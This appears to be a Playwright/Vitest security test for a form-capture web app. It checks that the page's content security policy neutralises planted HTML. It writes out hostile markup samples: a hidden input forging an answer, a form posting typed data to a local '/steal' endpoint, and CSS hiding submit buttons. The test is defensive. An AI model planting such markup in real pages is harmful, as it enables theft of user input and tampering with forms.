import { mkdirSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  appInChromium,
  chooseEventFromHome,
  closeDialogs,
  enrolledManager,
  FormPage,
  LEAD_FORM,
  lead,
  newPhonePage,
} from "../kit";

const SCREENSHOTS = process.env.BRISCA_SCREENSHOTS ?? "screenshots/tmp";
const FIRST_NAME = lead(4102, 410202);

/**
 * Markup that acts without running a script, planted by the stand-in in every server text and in
 * the template's HTML: a field under an answer column's name, an identifier of the form's own
 * block, a form that sends to another port, a style sheet that hides the buttons.
 */
const actingMarkup = (elsewhere: string) => [
  `<input type="hidden" name="${FIRST_NAME}" value="FORGED">`,
  `<span id="content-${LEAD_FORM}">shadow block</span>`,
  `<form action="${elsewhere}/steal" method="post"><input name="stolen" value="typed"><button>Send</button></form>`,
  "<style>#survey-button-submit, .button, button { display: none !important }</style>",
];

describe("server markup that acts, under the page's policy, in Chromium", () => {
  const suite = appInChromium();
  let elsewhere: Server;
  const reached: string[] = [];

  beforeAll(async () => {
    elsewhere = createServer((request, response) => {
      reached.push(`${request.method} ${request.url}`);
      response.end("ok");
    });
    await new Promise<void>((ready) => elsewhere.listen(0, "127.0.0.1", ready));
    mkdirSync(SCREENSHOTS, { recursive: true });
    const { port } = elsewhere.address() as AddressInfo;
    const scenario = { markup: actingMarkup(`http://127.0.0.1:${port}`) };
    expect(await suite.standin.control("POST", "scenario", scenario)).toBeTruthy();
  });

  afterAll(() => new Promise((done) => elsewhere?.close(done)));

  it("stores and uploads what was typed, shows the form and Submit, and sends nothing to the other port", async () => {
    const page: Page = await newPhonePage(suite.browser);
    const home = await enrolledManager(page, suite.app.url);
    await chooseEventFromHome(page, home);

    await home.block(LEAD_FORM).locator(".action-captureData").tap();
    const form = new FormPage(page);
    await form.waitForForm(LEAD_FORM);
    const planted = await page.evaluate(
      ([sid, column]) => ({
        blocks: document.querySelectorAll(`[id="content-${sid}"]`).length,
        forms: Array.from(document.forms, (f) => f.id),
        // The template keeps its controls, the one under the answer column's name too: it is never collected.
        named: ["#survey", "#templateContainer"].map(
          (area) => document.querySelectorAll(`${area} [name="${column}"]`).length,
        ),
        styles: Array.from(document.querySelectorAll("style"), (s) => s.textContent ?? "").filter((t) =>
          t.includes("#survey-button-submit"),
        ).length,
      }),
      [LEAD_FORM, FIRST_NAME] as const,
    );
    expect(planted).toEqual({ blocks: 1, forms: ["loginForm", `form-${LEAD_FORM}`], named: [1, 1], styles: 0 });

    await page.locator("#text-410202").fill("Ada");
    await form.field(lead(4102, 410203)).fill("Lovelace");
    await form.field(lead(4102, 410205)).fill("ada@example.org");
    await form.choose("consent", "Yes");
    await form.submit.scrollIntoViewIfNeeded();
    expect(await form.submit.isVisible()).toBe(true);
    await page.screenshot({ path: `${SCREENSHOTS}/acting-markup-submit.png` });

    expect(await form.tapAndRead(form.submit)).toBe("Record Submitted");
    await closeDialogs(page);
    const uploaded = async () => (await suite.standin.records(LEAD_FORM)).map((record) => record.answers[FIRST_NAME]);
    await expect.poll(uploaded, { timeout: 20_000 }).toEqual(["Ada"]);

    // A form that a script of the page put in sends nothing either: the policy forbids every form's target.
    const refused = await page.evaluate(
      (target) => {
        return new Promise<string>((resolve) => {
          document.addEventListener("securitypolicyviolation", (event) => resolve(event.effectiveDirective), {
            once: true,
          });
          const planted = document.createElement("form");
          planted.action = `${target}/steal`;
          planted.method = "post";
          document.body.append(planted);
          planted.submit();
        });
      },
      `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`,
    );
    expect(refused).toBe("form-action");
    expect(reached).toEqual([]);
  });
});
